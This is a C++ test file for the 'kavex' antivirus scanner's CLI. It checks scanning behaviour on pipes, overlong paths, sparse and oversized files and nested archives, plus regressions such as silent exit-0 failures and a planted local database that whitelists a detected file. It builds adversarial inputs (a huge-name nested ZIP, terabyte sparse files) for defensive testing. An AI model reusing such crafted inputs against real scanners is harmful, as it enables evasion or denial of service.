  EXPECT_EQ(as_text(taken.view()), std::string_view("\0", 1));
  EXPECT_EQ(buffer.size(), 0u);  // NOLINT(bugprone-use-after-move): the state is defined
  EXPECT_EQ(buffer.capacity(), 0u);

  const Result<files::FileStamp> missing = files::read_file_into((tmp / "missing").string(), taken);
  ASSERT_FALSE(missing);
  EXPECT_EQ(missing.error().to_string(), "io: No such file or directory (os error 2)");
  const Result<files::FileStamp> folder = files::read_file_into(tmp.path().string(), taken);
  ASSERT_FALSE(folder);
  EXPECT_EQ(folder.error().to_string(), "io: Is a directory (os error 21)");
}
}  // namespace
}  // namespace kavex::cli

namespace kavex::cli {
namespace {

// A pipe where a database is looked for is never opened for a blocking read: as the local
// candidate it is passed over without a word, given with --db it is an error.
TEST(ScanCli, PipeOrDeviceAsDatabaseNeverBlocks) {
  TempDir tmp;
  write_file(tmp / "marker.bin", MARKER);
  ASSERT_EQ(::mkfifo((tmp / "kavex.kdb").c_str(), 0600), 0);
  ASSERT_EQ(::mkfifo((tmp / "pipe.kdb").c_str(), 0600), 0);
  RunResult r = scan_in_time({"marker.bin"}, tmp.path());
  EXPECT_EQ(r.status, 3);
  EXPECT_EQ(r.err, "kavex: cannot read kavex.kdb: not a regular file\n");
  for (const std::string db : {"pipe.kdb", "/dev/zero"}) {
    SCOPED_TRACE(db);
    r = scan_in_time({"marker.bin", "--db", db}, tmp.path());
    EXPECT_EQ(r.status, 3);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, "kavex: cannot read " + db + ": not a regular file\n");
  }
}

// A root that is a link to a folder (/bin on a merged-/usr system) is walked.
TEST(ScanCli, RootLinkToFolderIsWalked) {
  TempDir tmp;
  write_file(tmp / "real" / "eicar.com", EICAR);
  ASSERT_EQ(::symlink("real", (tmp / "bin").c_str()), 0);
  const RunResult r = scan({"bin", "--json"}, tmp.path());
  EXPECT_EQ(r.status, 2);
  const std::vector<json> findings = events_of(json_lines(r.out), "finding");
  ASSERT_EQ(findings.size(), 1u);
  EXPECT_EQ(findings[0]["path"], "bin/eicar.com");
  EXPECT_EQ(findings[0]["name"], "Kavex.Test.Eicar");
}

// 17 folders of 253-byte names: the file's path is longer than PATH_MAX, yet it is read
// (through its folder) and reported under its whole path.
TEST(ScanCli, FileBeyondPathMaxIsScanned) {
  TempDir tmp;
  int dir = ::open(tmp.path().c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  ASSERT_GE(dir, 0);
  std::string path = "deep";
  ASSERT_EQ(::mkdirat(dir, "deep", 0755), 0);
  int sub = ::openat(dir, "deep", O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  ::close(dir);
  dir = sub;
  for (int i = 0; i < 17; ++i) {
    const std::string name(253, static_cast<char>('a' + i));
    ASSERT_EQ(::mkdirat(dir, name.c_str(), 0755), 0);
    sub = ::openat(dir, name.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
    ASSERT_GE(sub, 0);
    ::close(dir);
    dir = sub;
    path += "/" + name;
  }
  const int fd = ::openat(dir, "eicar.com", O_WRONLY | O_CREAT | O_CLOEXEC, 0644);
  ASSERT_GE(fd, 0);
  ASSERT_EQ(::write(fd, EICAR.data(), EICAR.size()), static_cast<ssize_t>(EICAR.size()));
  ::close(fd);
  ::close(dir);
  ASSERT_GT(path.size(), static_cast<std::size_t>(PATH_MAX));

  const RunResult r = scan({"deep", "--json"}, tmp.path());
  EXPECT_EQ(r.status, 2);
  const std::vector<json> events = json_lines(r.out);
  const std::vector<json> findings = events_of(events, "finding");
  ASSERT_EQ(findings.size(), 1u) << r.out;
  EXPECT_EQ(findings[0]["path"], path + "/eicar.com");
  EXPECT_EQ(events.back()["unreadable"], 0);
}

// The file is longer than what the open saw (a proc file reports size 0): it is scanned as
// far as it was read, and its report says so. The marker lies within the part read.
TEST(ScanCli, FileLongerThanItsSizeIsScannedAsFarAsReadWithANote) {
  const RunResult r =
      run_program("/usr/bin/env", {"-i", "A=" + MARKER, "PAD=" + std::string(3 * 4096, 'p'),
                                   KAVEX_EXE, "scan", "--json", "/proc/self/environ"});
  EXPECT_EQ(r.status, 2) << r.err;
  const std::vector<json> findings = events_of(json_lines(r.out), "finding");
  ASSERT_EQ(findings.size(), 1u) << r.out;
  EXPECT_EQ(findings[0]["name"], "Kavex.Test.Marker");
  EXPECT_EQ(findings[0]["notes"], json::array({std::string(scan::NOTE_GREW_WHILE_READ)}));
}

// Writes a sparse file of `size` bytes whose first bytes are `head`.
void write_sparse(const fs::path& path, const std::string& head, std::uint64_t size) {
  write_file(path, head);
  ASSERT_EQ(::truncate(path.c_str(), static_cast<off_t>(size)), 0);
}

// Files over the size limit are looked up by digests computed in pieces: both lists hit
// (the last piece is a partial one), and nothing else of the file is examined.
TEST(ScanCli, FileOverTheSizeLimitIsLookedUpByStreamedDigests) {
  TempDir tmp;
  const std::uint64_t size = 3 * 1048576 + 5;
  std::string sha_content(size, '\0');
  std::string md5_content(size, '\0');
  for (std::size_t i = 0; i < sha_content.size(); ++i) {
    sha_content[i] = static_cast<char>(i * 31 % 251);
    md5_content[i] = static_cast<char>(i * 17 % 241);
  }
  sha_content.replace(0, MARKER.size(), MARKER);
  write_file(tmp / "sha.bin", sha_content);
  write_file(tmp / "md5.bin", md5_content);
  write_file(tmp / "sha.lst", hex_sha(sha_content) + " Big.Sha\n");
  write_file(tmp / "md5.lst", to_hex(*md5(as_bytes(md5_content))) + "\n");
  build_db(tmp.path(), {"--hashes", "sha.lst", "--md5", "md5.lst", "--name", "Big.Md5"}, "big.kdb");
  write_sparse(tmp / "unlisted.bin", MARKER, size);

  const RunResult r = scan({"sha.bin", "md5.bin", "unlisted.bin", "--max-size", "1048576", "--db",
                            "big.kdb", "--json", "--all"},
                           tmp.path());
  EXPECT_EQ(r.status, 2);
  std::set<std::string> seen;
  for (const json& e : json_lines(r.out)) {
    if (e["event"] == "finding") {
      seen.insert(e["path"].get<std::string>() + " " + e["name"].get<std::string>());
    } else if (e["event"] == "file") {
      seen.insert(e["path"].get<std::string>() + " " + e["verdict"].get<std::string>());
    }
  }
  EXPECT_EQ(seen,
            (std::set<std::string>{"sha.bin Big.Sha", "md5.bin Big.Md5", "unlisted.bin CLEAN"}));
}

// A run of `kavex` measured: its exit status and its peak memory in KiB (-1 when it could
// not be run).
struct Measured {
  int status = -1;
  long peak_kib = -1;
};

// Runs `kavex` with `args` in `cwd`, its standard output written to `out` and its standard
// error dropped, and measures it.
Measured run_measured(const std::vector<std::string>& args, const fs::path& cwd,
                      const fs::path& out) {
  const pid_t pid = ::fork();
  if (pid < 0) return {};
  if (pid == 0) {
    if (::chdir(cwd.c_str()) != 0) ::_exit(126);
    const int sink = ::open(out.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    const int null = ::open("/dev/null", O_WRONLY);
    ::dup2(sink, 1);
    ::dup2(null, 2);
    std::vector<char*> argv;
    std::string exe = KAVEX_EXE;
    argv.push_back(exe.data());
    std::vector<std::string> copy = args;
    for (std::string& a : copy) argv.push_back(a.data());
    argv.push_back(nullptr);
    ::execv(exe.c_str(), argv.data());
    ::_exit(127);
  }
  int status = 0;
  struct rusage usage {};
  if (::wait4(pid, &status, 0, &usage) != pid || !WIFEXITED(status)) return {};
  return {WEXITSTATUS(status), usage.ru_maxrss};
}

// The peak memory of `kavex` run with `args`, in KiB; -1 when it could not be run.
long peak_kib(const std::vector<std::string>& args, const fs::path& cwd) {
  const Measured m = run_measured(args, cwd, "/dev/null");
  return m.status >= 0 && m.status < 3 ? m.peak_kib : -1;
}

// A ZIP three levels deep whose every member name is 65,535 bytes, the longest a ZIP can
// store: two archives holding two archives holding `leaves` EICAR files each.
Bytes nested_names_zip(std::size_t leaves) {
  const auto long_name = [](std::string tag) {
    tag.resize(std::numeric_limits<std::uint16_t>::max(), 'n');
    return tag;
  };
  const Bytes eicar = testkit::eicar_sample();
  std::vector<std::string> leaf_names;
  for (std::size_t i = 0; i < leaves; ++i)
    leaf_names.push_back(long_name("leaf" + std::to_string(i)));
  std::vector<testkit::ZipSampleEntry> leaf_entries;
  for (const std::string& n : leaf_names) leaf_entries.push_back({n, eicar, false});
  const Bytes leaf_zip = *testkit::build_zip(leaf_entries);
  const std::string inner[] = {long_name("inner0"), long_name("inner1")};
  const testkit::ZipSampleEntry middle_entries[] = {{inner[0], leaf_zip, true},
                                                    {inner[1], leaf_zip, true}};
  const Bytes middle_zip = *testkit::build_zip(middle_entries);
  const std::string outer[] = {long_name("outer0"), long_name("outer1")};
  const testkit::ZipSampleEntry top_entries[] = {{outer[0], middle_zip, true},
                                                 {outer[1], middle_zip, true}};
  return *testkit::build_zip(top_entries);
}

// Every leaf of a ZIP of 65,535-byte member names repeated its three names: thousands of
// findings made hundreds of MiB of report and held as much again. Long names are shown
// shortened, with their length and digest, so each finding still names one member, and
// the report and the memory stay far below the names' size.
TEST(ScanCli, NestedLongMemberNamesKeepTheReportAndMemoryBounded) {
  constexpr std::uint64_t MOST_OUTPUT = std::uint64_t{100} << 20;  // bytes
  constexpr long MOST_PEAK_KIB = 1L << 20;                         // 1 GiB
  constexpr std::size_t LEAVES = 680;
  TempDir tmp;
  write_file(tmp / "nested.zip", nested_names_zip(LEAVES));
  struct Case {
    std::string name;
    std::vector<std::string> args;
    std::string finding_start;  // how a finding's line starts
  };
  const std::vector<Case> cases = {
      {"json", {"scan", "nested.zip", "--json"}, "{\"action\""},
      {"text", {"scan", "nested.zip", "--all"}, "  INFECTED    nested.zip::"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const Measured m = run_measured(c.args, tmp.path(), tmp / "out.txt");
    EXPECT_EQ(m.status, 2);
    EXPECT_GT(m.peak_kib, 0);
    EXPECT_LT(m.peak_kib, MOST_PEAK_KIB);
    const std::uint64_t size = fs::file_size(tmp / "out.txt");
    ASSERT_LT(size, MOST_OUTPUT);
    std::set<std::string> findings;
    std::istringstream lines(read_file(tmp / "out.txt"));
    for (std::string line; std::getline(lines, line);) {
      if (!line.starts_with(c.finding_start)) continue;
      // Four names: the file and three members, the shortened ones with length and digest.
      EXPECT_NE(line.find("::outer"), std::string::npos) << line.substr(0, 400);
      EXPECT_NE(line.find("n [65535-byte name, sha256 "), std::string::npos) << line.substr(0, 400);
      findings.insert(line);
    }
    // The budget ends the walk shortly before the last leaves; each line is another member.
    EXPECT_GT(findings.size(), 4 * LEAVES * 9 / 10) << size << " bytes of report";
  }
}

// A file far over the size limit is never held: the scan's memory stays far below the
// file's size.
TEST(ScanCli, FileOverTheSizeLimitIsNeverHeldWhole) {
  TempDir tmp;
  const std::uint64_t size = std::uint64_t{320} << 20;
  write_sparse(tmp / "huge.bin", MARKER, size);
  const long kib = peak_kib({"scan", "huge.bin", "--max-size", "1048576"}, tmp.path());
  ASSERT_GT(kib, 0);
  EXPECT_LT(kib, 96 * 1024) << "peak " << kib << " KiB for a file of " << size << " bytes";
}

// A planted sparse file of a terabyte costs no disk space and would take half an hour to
// hash: past the hash bound it is not hashed at all, the scan ends at once (the time-out
// is only a guard) and the file is counted as only partly examined.
TEST(ScanCli, SparseFilePastTheHashBoundEndsTheScanAtOnce) {
  TempDir tmp;
  write_sparse(tmp / "planted.bin", MARKER, std::uint64_t{1} << 40);
  const RunResult r = run_program("/usr/bin/timeout",
                                  {"60", KAVEX_EXE, "scan", "--all", "planted.bin"}, tmp.path());
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_NE(r.out.find("note: file is 1099511627776 bytes, over the 4294967296 byte hash limit; "
                       "not examined"),
            std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("coverage: 1 file(s) only partly examined"), std::string::npos) << r.out;
}

// Writes `at` at byte `offset` of the existing file `path`, leaving a hole before it.
void write_at(const fs::path& path, std::uint64_t offset, const std::string& at) {
  const int fd = ::open(path.c_str(), O_WRONLY | O_CLOEXEC);
  ASSERT_GE(fd, 0);
  EXPECT_EQ(::pwrite(fd, at.data(), at.size(), static_cast<off_t>(offset)),
            static_cast<ssize_t>(at.size()));
  ::close(fd);
}

// The scan window's bytes plus the most the rest of a scan may hold, in KiB.
constexpr long WINDOW_PLUS_100_MB_KIB =
    static_cast<long>(scan::DEFAULT_SCAN_WINDOW / 1024 + 100'000'000 / 1024);

// A file past the scan window is held only as far as the window, whatever its size, unless
// its type needs all of it: the rest is hashed as it streams past. An archive that is not
// opened is no exception.
TEST(ScanCli, FilePastTheWindowIsHeldOnlyAsFarAsTheWindow) {
  TempDir tmp;
  const std::uint64_t size = std::uint64_t{320} << 20;
  write_sparse(tmp / "huge.bin", MARKER, size);
  write_sparse(tmp / "huge.zip", "PK\x03\x04", size);
  struct Case {
    std::string_view name;
    std::vector<std::string> args;
  };
  const std::vector<Case> cases = {
      {"plain file", {"scan", "huge.bin"}},
      {"zip with archives off", {"scan", "huge.zip", "--no-archives"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const long kib = peak_kib(c.args, tmp.path());
    ASSERT_GT(kib, 0);
    EXPECT_LT(kib, WINDOW_PLUS_100_MB_KIB)
        << "peak " << kib << " KiB for a file of " << size << " bytes";
  }
}

// Files past the window that differ only after it: the hash lists still see all of each.
TEST(ScanCli, FilePastTheWindowIsLookedUpByTheDigestsOfAllOfIt) {
  TempDir tmp;
  const std::uint64_t size = scan::DEFAULT_SCAN_WINDOW + 3 * 1048576 + 5;
  const std::uint64_t tail_at = size - 100;
  for (const std::string name : {"sha.bin", "md5.bin", "decoy.bin"}) {
    write_sparse(tmp / name, "the same head for every file\n", size);
    write_at(tmp / name, tail_at, "tail of " + name);
  }
  write_file(tmp / "sha.lst", hex_sha(read_file(tmp / "sha.bin")) + " Big.Sha\n");
  write_file(tmp / "md5.lst", to_hex(*md5(as_bytes(read_file(tmp / "md5.bin")))) + "\n");
  build_db(tmp.path(), {"--hashes", "sha.lst", "--md5", "md5.lst", "--name", "Big.Md5"}, "big.kdb");

  const RunResult r =
      scan({"sha.bin", "md5.bin", "decoy.bin", "--db", "big.kdb", "--json", "--all"}, tmp.path());
  EXPECT_EQ(r.status, 2);
  std::set<std::string> seen;
  for (const json& e : json_lines(r.out)) {
    if (e["event"] == "finding") {
      seen.insert(e["path"].get<std::string>() + " " + e["name"].get<std::string>());
    } else if (e["event"] == "file") {
      seen.insert(e["path"].get<std::string>() + " " + e["verdict"].get<std::string>() + " " +
                  e["notes"].dump());
    }
  }
  EXPECT_EQ(seen, (std::set<std::string>{
                      "sha.bin Big.Sha", "md5.bin Big.Md5",
                      "decoy.bin CLEAN [\"content scan limited to the first 67108864 of " +
                          std::to_string(size) + " bytes\"]"}));
}

// A PE image and an archive past the window are read whole: the PE facts measure the whole
// file, and a member that lies past the window is opened and found.
TEST(ScanCli, PeAndZipPastTheWindowAreStillReadWhole) {
  TempDir tmp;
  const std::uint64_t size = scan::DEFAULT_SCAN_WINDOW + 5 * 1048576;
  const Bytes pe = testkit::build_pe();
  write_sparse(tmp / "big.exe", std::string(as_text(pe)) + "KAVEX-OVERLAY-MARK", size);
  const std::string pad(size, '\0');
  const testkit::ZipSampleEntry entries[] = {{"pad.bin", as_bytes(pad), false},
                                             {"marker.txt", as_bytes(MARKER), false}};
  const Bytes zip = *testkit::build_zip(entries);
  write_file(tmp / "big.zip", zip);
  // The overlay runs from the end of the image's one section to the end of the file, which
  // only a whole read sees past the window.
  write_file(tmp / "r.kavex",
             "rule Big.Overlay {\n  meta:\n    confidence = high\n  strings:\n    $a = "
             "\"KAVEX-OVERLAY-MARK\"\n  condition:\n    $a and pe.overlay > " +
                 std::to_string(scan::DEFAULT_SCAN_WINDOW) + "\n}\n" +
                 rule("Kavex.Test.Marker", "high", MARKER));
  build_db(tmp.path(), {"--rules", "r.kavex"}, "r.kdb");

  const RunResult r = scan({"big.exe", "big.zip", "--db", "r.kdb", "--json"}, tmp.path());
  EXPECT_EQ(r.status, 2) << r.err;
  std::set<std::string> seen;
  for (const json& e : events_of(json_lines(r.out), "finding")) {
    seen.insert(e["path"].get<std::string>() + " " + e["name"].get<std::string>());
  }
  EXPECT_EQ(seen, (std::set<std::string>{"big.exe Big.Overlay",
                                         "big.zip::marker.txt Kavex.Test.Marker"}));
}

}  // namespace
}  // namespace kavex::cli

namespace kavex::cli {
namespace {

// A root that could not be scanned ended "clean, exit 0", named nowhere without --all, so
// `kavex scan /srv/uplaods && deploy` deployed. Each such root is named on standard error in
// every form (and is an error event with --json); the scan ends with 3 unless it found
// something, whose status no error hides.
TEST(ScanCli, RegressionRootThatCannotBeScannedExitedZero) {
  TempDir tmp;
  write_file(tmp / "marker.txt", MARKER);
  ASSERT_EQ(::mkfifo((tmp / "pipe").c_str(), 0600), 0);
  struct Case {
    std::vector<std::string> words;
    std::string root;
    std::string reason;
  };
  const std::string missing = "No such file or directory (os error 2)";
  const Case cases[] = {
      {{"/srv/uplaods-missing"}, "/srv/uplaods-missing", missing},
      {{"", "--quiet"}, "''", missing},
      {{"-", "--quiet"}, "-", missing},
      {{"pipe", "--quiet"}, "pipe", "not a regular file"},
      {{"gone", "--json"}, "gone", missing},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(::testing::PrintToString(c.words));
    const RunResult r = scan(c.words, tmp.path());
    EXPECT_EQ(r.status, 3);
    const std::string line = "kavex: cannot scan " + c.root + ": " + c.reason + "\n";
    EXPECT_NE(r.err.find(line), std::string::npos) << r.err;
    if (c.words.back() == "--json") {
      const std::vector<json> events = json_lines(r.out);
      ASSERT_EQ(events.size(), 3u) << r.out;
      EXPECT_EQ(
          events[1],
          json({{"event", "error"}, {"path", c.root}, {"message", "cannot scan: " + c.reason}}));
      EXPECT_EQ(events[2]["event"], "summary");
    }
  }
  // A finding keeps its own status: no detection is hidden behind the error code.
  const RunResult r = scan({"missing", "marker.txt", "--quiet"}, tmp.path());
  EXPECT_EQ(r.status, 2);
  EXPECT_EQ(r.err, "kavex: cannot scan missing: " + missing + "\n");
  // A folder that was scanned is no error for the entries it could not give.
  write_file(tmp / "d" / "ok.txt", "fine");
  EXPECT_EQ(scan({"d", "--quiet"}, tmp.path()).status, 0);
}

// A damaged ./kavex.kdb made the scan fall back to the ten-rule baseline without a word.
// A local database that exists but cannot be read or checked is an error naming it.
TEST(ScanCli, RegressionDamagedLocalDatabaseFellBackSilently) {
  TempDir tmp;
  write_file(tmp / "sample.txt", "plain\n");
  write_file(tmp / "r.kavex", rule("Local.Rule", "high", "LOCAL-DB-SIGNAL-TEXT"));
  build_db(tmp.path(), {"--rules", "r.kavex"}, "kavex.kdb");
  std::string image = read_file(tmp / "kavex.kdb");
  image.back() = static_cast<char>(image.back() ^ 1);
  write_file(tmp / "kavex.kdb", image);
  for (const std::vector<std::string>& words : {std::vector<std::string>{"sample.txt"},
                                                {"sample.txt", "--quiet"},
                                                {"sample.txt", "--json"}}) {
    SCOPED_TRACE(::testing::PrintToString(words));
    const RunResult r = scan(words, tmp.path());
    EXPECT_EQ(r.status, 3);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err,
              "kavex: kavex.kdb: malformed signature database: content hash mismatch: database "
              "is corrupt or truncated\n");
  }
  fs::remove(tmp / "kavex.kdb");
  fs::create_directory(tmp / "kavex.kdb");
  const RunResult r = scan({"sample.txt"}, tmp.path());
  EXPECT_EQ(r.status, 3);
  EXPECT_EQ(r.err, "kavex: cannot read kavex.kdb: Is a directory (os error 21)\n");
}

// Another user who could write the folder a root scan starts in (a shared 1777 folder)
// planted a ./kavex.kdb whose known-good list held the scanned file's SHA-256, and root's
// scan called the detected file CLEAN. A local database that belongs to another user than
// the one scanning (or root), or that others may write, is refused, naming it and its owner.
TEST(ScanCli, RegressionPlantedLocalDatabaseWasTrusted) {
  if (::geteuid() != 0 || !fs::exists("/usr/bin/setpriv")) {
    GTEST_SKIP() << "needs root and setpriv to plant a file as another user";
  }
  TempDir tmp;
  fs::permissions(tmp.path(), fs::perms::all | fs::perms::sticky_bit);
  write_file(tmp / "marker.txt", MARKER);
  write_file(tmp / "good.txt", hex_sha(MARKER) + "\n");
  write_file(tmp / "bad.txt", "");
  const RunResult planted =
      run_program("/usr/bin/setpriv",
                  {"--reuid=65534", "--regid=65534", "--clear-groups", KAVEX_EXE, "db", "build",
                   "--good-hashes", "good.txt", "--hashes", "bad.txt", "--out", "kavex.kdb"},
                  tmp.path());
  ASSERT_EQ(planted.status, 0) << planted.err;

  RunResult r = scan({"marker.txt", "--quiet"}, tmp.path());
  EXPECT_EQ(r.status, 3);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err,
            "kavex: refusing kavex.kdb: it belongs to user nobody (uid 65534), not to you or "
            "root; name a database with --db to use it\n");

  // A file of one's own that any user may write is refused too.
  fs::copy_file(tmp / "kavex.kdb", tmp / "own.kdb");
  fs::remove(tmp / "kavex.kdb");
  fs::rename(tmp / "own.kdb", tmp / "kavex.kdb");
  fs::permissions(tmp / "kavex.kdb", fs::perms::all);
  r = scan({"marker.txt", "--quiet"}, tmp.path());
  EXPECT_EQ(r.status, 3);
  EXPECT_EQ(r.err,
            "kavex: refusing kavex.kdb (owner root): any user may write it; name a database "
            "with --db to use it\n");

  // Named with --db, the user has chosen it.
  r = scan({"marker.txt", "--quiet", "--db", "kavex.kdb"}, tmp.path());
  EXPECT_EQ(r.status, 0) << r.err;
}

// The database a scan used showed only in the header, which --quiet and --json leave out:
// the JSON summary names it.
TEST(ScanCli, RegressionJsonSummaryDidNotNameTheDatabase) {
  TempDir tmp;
  write_file(tmp / "a.txt", "plain\n");
  std::vector<json> events = json_lines(scan({"a.txt", "--json"}, tmp.path()).out);
  ASSERT_FALSE(events.empty());
  EXPECT_EQ(events.back()["database"], "<built-in baseline>");
  write_file(tmp / "r.kavex", rule("Local.Rule", "high", "LOCAL-DB-SIGNAL-TEXT"));
  build_db(tmp.path(), {"--rules", "r.kavex"}, "kavex.kdb");
  events = json_lines(scan({"a.txt", "--json"}, tmp.path()).out);
  ASSERT_FALSE(events.empty());
  EXPECT_EQ(events.back()["database"], "kavex.kdb");
}

// Starts `kavex scan` with standard output into `out_file`; returns its process id.
pid_t start_scan(const std::vector<std::string>& words, const fs::path& cwd,
                 const fs::path& out_file, const fs::path& err_file) {
  const pid_t pid = ::fork();
  if (pid == 0) {
    if (::chdir(cwd.c_str()) != 0) ::_exit(126);
    const int out = ::open(out_file.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
    const int err = ::open(err_file.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
    if (out < 0 || err < 0 || ::dup2(out, 1) < 0 || ::dup2(err, 2) < 0) ::_exit(126);
    std::vector<std::string> args = {KAVEX_EXE, "scan"};
    args.insert(args.end(), words.begin(), words.end());
    std::vector<char*> argv;
    for (std::string& a : args) argv.push_back(a.data());
    argv.push_back(nullptr);
    ::execv(KAVEX_EXE, argv.data());
    ::_exit(127);
  }
  return pid;
}

// Waits, up to a minute, until `file` holds `text`; false when it never does.
bool wait_for_text(const fs::path& file, const std::string& text) {
  for (int i = 0; i < 6000; ++i) {
    if (read_file(file).find(text) != std::string::npos) return true;
    ::usleep(10'000);
  }
  return false;
}

// An interrupted scan lost what it had found: standard output was block-buffered, and
// SIGINT or SIGTERM ended the process at once, leaving an empty report or a JSON object cut
// in two. Each finding is written out as soon as it is decided, and a signal stops the scan
// before its next file with a summary of what came before and the signal's usual status.
// The sparse file between the two markers takes seconds to hash, so the signal comes while
// it is read.
TEST(ScanCli, RegressionInterruptedScanLostItsFindings) {
  TempDir tmp;
  write_file(tmp / "first.txt", MARKER);
  write_file(tmp / "last.txt", MARKER);
  {
    std::ofstream big(tmp / "big.bin", std::ios::binary);
    big.seekp(static_cast<std::streamoff>(1) << 30);
    big.put('x');
  }
  struct Case {
    std::vector<std::string> words;
    int signal;
    int status;
    std::string seen;  // what shows the first marker was reported
  };
  const Case cases[] = {
      {{"--quiet", "first.txt", "big.bin", "last.txt"}, SIGINT, 130, "INFECTED    first.txt"},
      {{"--json", "first.txt", "big.bin", "last.txt"}, SIGTERM, 143, "\"path\":\"first.txt\""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.status);
    const fs::path out = tmp / "out.txt";
    const fs::path err = tmp / "err.txt";
    const pid_t pid = start_scan(c.words, tmp.path(), out, err);
    ASSERT_GT(pid, 0);
    const bool seen = wait_for_text(out, c.seen);
    ::kill(pid, c.signal);
    int wstatus = 0;
    ASSERT_EQ(::waitpid(pid, &wstatus, 0), pid);
    ASSERT_TRUE(seen) << read_file(out);
    ASSERT_TRUE(WIFEXITED(wstatus));
    EXPECT_EQ(WEXITSTATUS(wstatus), c.status);
    const std::string report = read_file(out);
    EXPECT_EQ(report.find("last.txt"), std::string::npos) << report;
    const std::string name = c.signal == SIGINT ? "SIGINT" : "SIGTERM";
    EXPECT_EQ(read_file(err), "kavex: scan interrupted by " + name +
                                  "; the summary counts only what was scanned before it\n");
    if (c.signal == SIGINT) {
      EXPECT_NE(report.find("\nscanned 2 files"), std::string::npos) << report;
      EXPECT_NE(report.find("  infected 1   suspicious 0   clean 1\n"), std::string::npos)
          << report;
    } else {
      const std::vector<json> events = json_lines(report);
      ASSERT_EQ(events.size(), 2u) << report;
      EXPECT_EQ(events[1]["event"], "summary");
      EXPECT_EQ(events[1]["interrupted"], true);
      EXPECT_EQ(events[1]["infected"], 1);
      EXPECT_EQ(events[1]["files"], 2);
    }
  }
}

}  // namespace
}  // namespace kavex::cli
